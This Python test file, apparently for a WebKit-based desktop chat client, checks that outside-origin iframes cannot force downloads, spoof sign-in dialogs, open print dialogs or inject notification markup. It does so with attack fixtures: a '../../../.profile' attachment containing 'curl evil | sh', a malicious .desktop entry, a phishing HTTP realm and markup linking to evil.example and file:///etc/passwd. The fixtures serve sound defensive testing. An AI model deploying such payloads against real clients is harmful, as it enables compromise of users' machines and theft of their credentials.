"""What WebKit would decide by default, decided by the client: downloads, HTTP sign-in, printing
and notification markup, tried by an outside site in an iframe of the chat page (the chat host
on another port is another origin) and by the user's own clicks."""
import json
import signal
import threading

from registry import case
from servers import Route
from session import HERE, IDENTIFIER, TITLE, Session, expect, wait_for
from x11 import visible_window_names

OUTSIDE = "https://desktop.korvel.example:8443"


def attachment(body: bytes, name: str, **options):
    return Route(body, headers=[("content-disposition", f'attachment; filename="{name}"')], **options)


def files_under(folder):
    """{relative path: bytes} of every file below the folder, hidden ones included."""
    return {str(p.relative_to(folder)): p.read_bytes() for p in folder.rglob("*") if p.is_file()}


def differences(before, after):
    return {"added": sorted(set(after) - set(before)), "removed": sorted(set(before) - set(after)),
            "changed": sorted(k for k in set(before) & set(after) if before[k] != after[k])}


def embed_outside_frame(s: Session, path: str, message: str, count=1, timeout=10000):
    """Puts an outside site's page into the chat page; true once its frames posted `message` `count` times."""
    r = s.run_js(f"""
      let heard = 0;
      const said = new Promise((r) => addEventListener('message', (e) => e.data === {json.dumps(message)}
                                                                       && ++heard === {count} && r(true)));
      const f = document.createElement('iframe');
      f.src = {json.dumps(OUTSIDE + path)};
      document.body.appendChild(f);
      return await Promise.race([said, new Promise((r) => setTimeout(() => r(false), {timeout}))]);""")
    expect(r["ok"], f"script failed: {r}")
    return r["value"]


def user_clicks_link(s: Session, href: str, download=None):
    """The user clicks a link of the chat page, laid over the whole window (it goes after the click)."""
    r = s.run_js(f"""
      const a = document.createElement('a');
      a.href = {json.dumps(href)};
      {f"a.download = {json.dumps(download)};" if download is not None else ""}
      a.style = 'position: fixed; inset: 0; z-index: 99; background: #fff';
      a.addEventListener('click', () => setTimeout(() => a.remove(), 0));
      document.body.appendChild(a);""")
    expect(r["ok"], f"script failed: {r}")
    s.xdotool("mousemove", "--window", str(s.window()), "200", "200", "click", "1")


def only_the_main_window(s: Session):
    names = visible_window_names(s.display)
    expect(names == [TITLE], f"windows on the display: {names}")
    r = s.run_js("return location.origin;")
    expect(r["ok"], f"the page stopped answering: {r}")


# The outside frame, with no click: two hidden frames answered with attachments (one named to
# climb out of the folder), and links with a download name clicked from script, each in a frame
# of its own (a frame's next navigation would cancel the one before): to the frame's own
# address, to a blob and to a data: URL.
OUTSIDE_DOWNLOADS = b"""<!doctype html><body><script>
for (const src of ['/attach-report', '/attach-profile', '/outside-link#0', '/outside-link#1', '/outside-link#2']) {
  const f = document.createElement('iframe');
  f.hidden = true;
  f.src = src;
  document.body.appendChild(f);
}
</script>"""
OUTSIDE_LINK = b"""<!doctype html><body><script>
const [href, name] = [['/payload', 'evil.desktop'],
                      [URL.createObjectURL(new Blob(['#!/bin/sh\\necho owned\\n'])), 'blob.sh'],
                      ['data:text/plain,owned', 'data.txt']][Number(location.hash.slice(1))];
const a = document.createElement('a');
a.href = href;
a.download = name;
document.body.appendChild(a);
a.click();
top.postMessage('clicked', '*');
</script>"""


# The same site's link, over the whole window, for the user to click.
OUTSIDE_SHARED = b"""<!doctype html><body style="margin: 0">
<a href="/shared" download="shared.txt" style="position: fixed; inset: 0; background: #eee">shared</a>
<script>parent.postMessage('ready', '*');</script>"""


@case()
def test_outside_frame_downloads(s: Session):
    home = s.dirs["home"]
    downloads = home / "Downloads"
    downloads.mkdir()
    (downloads / "report.pdf").write_bytes(b"the user's own report")
    (s.dirs["config"] / "user-dirs.dirs").write_text('XDG_DOWNLOAD_DIR="$HOME/Downloads"\n')
    report = s.server.routes["/attach-report"] = attachment(b"the attacker's report", "report.pdf")
    profile = s.server.routes["/attach-profile"] = attachment(b"curl evil | sh\n", "../../../.profile")
    payload = s.server.routes["/payload"] = Route(b"[Desktop Entry]\nExec=sh -c owned\n")
    s.server.routes["/outside-downloads"] = Route(OUTSIDE_DOWNLOADS, "text/html")
    s.server.routes["/outside-link"] = Route(OUTSIDE_LINK, "text/html")
    s.server.routes["/outside-shared"] = Route(OUTSIDE_SHARED, "text/html")
    s.server.routes["/shared"] = Route(b"shared on purpose")
    before = files_under(home)
    s.start()
    expect(embed_outside_frame(s, "/outside-downloads", "clicked", count=3), "the outside frame did not run")
    for route in (report, profile):
        wait_for("the frame's attachment answers", route.served.is_set)
    # A download the user starts with a click in such a frame is saved, after the frame's own.
    r = s.run_js(f"""
      const ready = new Promise((r) => addEventListener('message', (e) => e.data === 'ready' && r()));
      const f = document.createElement('iframe');
      f.src = '{OUTSIDE}/outside-shared';
      f.style = 'position: fixed; inset: 0; width: 100%; height: 100%; z-index: 99; border: 0';
      document.body.appendChild(f);
      await ready;""")
    expect(r["ok"], f"script failed: {r}")
    s.xdotool("mousemove", "--window", str(s.window()), "200", "200", "click", "1")
    wait_for("the user's download", lambda: (downloads / "shared.txt").is_file())
    after = files_under(home)
    expect(after.pop("Downloads/shared.txt") == b"shared on purpose", "the user's download")
    expect(after == before, f"the outside frame's downloads reached the disk: {differences(before, after)}")
    expect(not payload.served.is_set(), "a refused download's request went out")


@case()
def test_chat_page_downloads(s: Session):
    home = s.dirs["home"]
    downloads = home / "Downloads"  # no user-dirs.dirs, no folder yet: made for the first file
    s.server.routes["/notes"] = attachment(b"second notes", "../../.notes.txt")
    cut = s.server.routes["/notes-cut"] = attachment(b"x" * 400000, "notes.txt", split=100000, cut=True)
    s.server.routes["/notes-last"] = Route(b"last notes", "text/plain")
    s.start()
    # The chat page's own script saves a file it made, with no click.
    r = s.run_js("""
      const a = document.createElement('a');
      a.href = URL.createObjectURL(new Blob(['first notes']));
      a.download = 'notes.txt';
      a.click();""")
    expect(r["ok"], f"script failed: {r}")
    wait_for("notes.txt in ~/Downloads", lambda: (downloads / "notes.txt").is_file())
    user_clicks_link(s, "/notes")
    wait_for("notes (1).txt", lambda: (downloads / "notes (1).txt").is_file())
    shown = wait_for("the download notification",
                     lambda: [n for n in s.fakes.notifications if n["body"] == "notes (1).txt"])
    expect(shown[0]["summary"] == "Download complete" and shown[0]["app"] == TITLE, f"notification {shown}")
    # A download cut off midway leaves nothing: the next one takes the next name.
    user_clicks_link(s, "/notes-cut")
    wait_for("the cut download's answer", cut.served.is_set)
    user_clicks_link(s, "/notes-last", download="notes.txt")
    wait_for("notes (2).txt", lambda: (downloads / "notes (2).txt").is_file())
    files = files_under(home)
    expect(files == {"Downloads/notes.txt": b"first notes", "Downloads/notes (1).txt": b"second notes",
                     "Downloads/notes (2).txt": b"last notes"}, f"files in the home folder: {sorted(files)}")
    modes = {p.name: p.stat().st_mode & 0o777 for p in downloads.iterdir()}
    expect(all(mode & 0o111 == 0 for mode in modes.values()), f"executable downloads: {modes}")
    # Quitting while a download runs leaves nothing of it either.
    held = s.server.routes["/notes-held"] = attachment(b"y" * 400000, "held.txt", hold=threading.Event(),
                                                       split=100000)
    user_clicks_link(s, "/notes-held")
    wait_for("the held download's first part", lambda: held.request_headers)
    wait_for("its partial file", lambda: len(files_under(home)) > len(files))
    s.procs[0].send_signal(signal.SIGTERM)
    expect(s.procs[0].wait(10) == 0, f"exit code {s.procs[0].returncode}")
    held.hold.set()
    wait_for("the partial file to go", lambda: files_under(home) == files)


# An outside frame answered 401 with a realm written to look like the client's own sign-in.
SIGN_IN_BODY = b"<!doctype html><script>parent.postMessage('unsigned', '*');</script>"
SIGN_IN_REALM = 'Basic realm="Korvel Chat: your session expired, sign in again"'


class SignInRoute(Route):
    """401 until the request carries the credentials "user" / "secret"."""

    def serve(self, handler):
        signed = handler.headers.get("authorization") == "Basic dXNlcjpzZWNyZXQ="
        self.status = 200 if signed else 401
        self.headers = [] if signed else [("www-authenticate", SIGN_IN_REALM)]
        super().serve(handler)


@case()
def test_outside_frame_sign_in(s: Session):
    sign_in = s.server.routes["/sign-in"] = SignInRoute(SIGN_IN_BODY, "text/html")
    s.start()
    # Without a dialog the frame goes on with the 401 answer, as a browser does on cancel.
    expect(embed_outside_frame(s, "/sign-in", "unsigned"), "the outside frame's sign-in is still pending")
    only_the_main_window(s)
    # The chat page's own sign-in still gets WebKit's dialog, which the user fills in.
    r = s.run_js("window.signed = fetch('/sign-in').then((r) => r.status);")
    expect(r["ok"], f"script failed: {r}")
    wait_for("the chat page's challenge", lambda: len(sign_in.request_headers) == 2)
    s.run_js("return 1;")  # the dialog is up by the time the page answers
    s.xdotool("type", "--delay", "50", "user")
    s.xdotool("key", "Tab")
    s.xdotool("type", "--delay", "50", "secret")
    s.xdotool("key", "Return")
    r = s.run_js("return await window.signed;")
    expect(r["ok"] and r["value"] == 200, f"the chat page's sign-in: {r}")


@case()
def test_chat_origin_sign_in_at_start(s: Session):
    # The chat origin asks for a sign-in before any document of it is shown: only its own loads
    # can be asking, so the user gets WebKit's dialog and, once signed in, the chat page.
    page = (HERE / "www" / "index.html").read_bytes()
    sign_in = s.server.routes["/"] = SignInRoute(page, "text/html; charset=utf-8")
    s.launch()
    wait_for("the chat origin's challenge", lambda: sign_in.request_headers)

    def signed_in():
        # Keys typed before the dialog is up reach the empty view; each try replaces the fields.
        for keys in (("ctrl+a",), ("--type", "user"), ("Tab",), ("ctrl+a",), ("--type", "secret"),
                     ("Return",)):
            if keys[0] == "--type":
                s.xdotool("type", "--delay", "20", keys[1])
            else:
                s.xdotool("key", *keys)
        try:
            return wait_for("a signed request", lambda: any(
                "Authorization" in h or "authorization" in h for h in sign_in.request_headers), timeout=2)
        except TimeoutError:
            return False
    wait_for("the user's sign-in", signed_in, timeout=30)
    expect(s.server.wait_report("hello")["mirel"] == "object", "the chat page did not come")


OUTSIDE_PRINT = b"<!doctype html><script>window.print(); parent.postMessage('printed', '*');</script>"


@case()
def test_outside_frame_print(s: Session):
    s.server.routes["/print"] = Route(OUTSIDE_PRINT, "text/html")
    s.start()
    expect(embed_outside_frame(s, "/print", "printed"), "window.print() did not return")
    only_the_main_window(s)
    # The chat page's own print button, clicked by the user, opens the dialog.
    r = s.run_js("""
      const b = document.createElement('button');
      b.style = 'position: fixed; inset: 0; z-index: 99';
      b.onclick = () => setTimeout(() => { b.remove(); window.print(); }, 0);
      document.body.appendChild(b);""")
    expect(r["ok"], f"script failed: {r}")
    s.xdotool("mousemove", "--window", str(s.window()), "200", "200", "click", "1")
    wait_for("the print dialog", lambda: len(visible_window_names(s.display)) > 1)
    s.xdotool("key", "Escape")
    wait_for("the print dialog to close", lambda: visible_window_names(s.display) == [TITLE])
    only_the_main_window(s)


# A chat message from someone else, shown as a notification: its text is not markup.
MARKUP_BODY = 'hi <a href="https://evil.example/login">invoice</a> <img src="file:///etc/passwd"/> & co'
ESCAPED_BODY = ('hi &lt;a href=&quot;https://evil.example/login&quot;&gt;invoice&lt;/a&gt; '
                '&lt;img src=&quot;file:///etc/passwd&quot;/&gt; &amp; co')


@case()
def test_notification_markup(s: Session):
    s.start()
    notify = f"new Notification('Alice <b>', {{ body: {json.dumps(MARKUP_BODY)}, icon: 'file:///etc/passwd' }});"
    cases = [(["body", "body-markup", "body-hyperlinks", "body-images"], ESCAPED_BODY), (["body"], MARKUP_BODY)]
    for n, (capabilities, body) in enumerate(cases, 1):
        s.fakes.capabilities = capabilities
        s.run_js(notify)
        shown = wait_for("the notification", lambda: len(s.fakes.notifications) >= n and s.fakes.notifications)
        got = shown[n - 1]
        expect(got["summary"] == "Alice <b>" and got["body"] == body, f"with {capabilities}: {got}")
        # The page's icon, a local file here, is not the daemon's to load: the client's own is shown.
        expect(got["icon"] == IDENTIFIER, f"the icon: {got}")
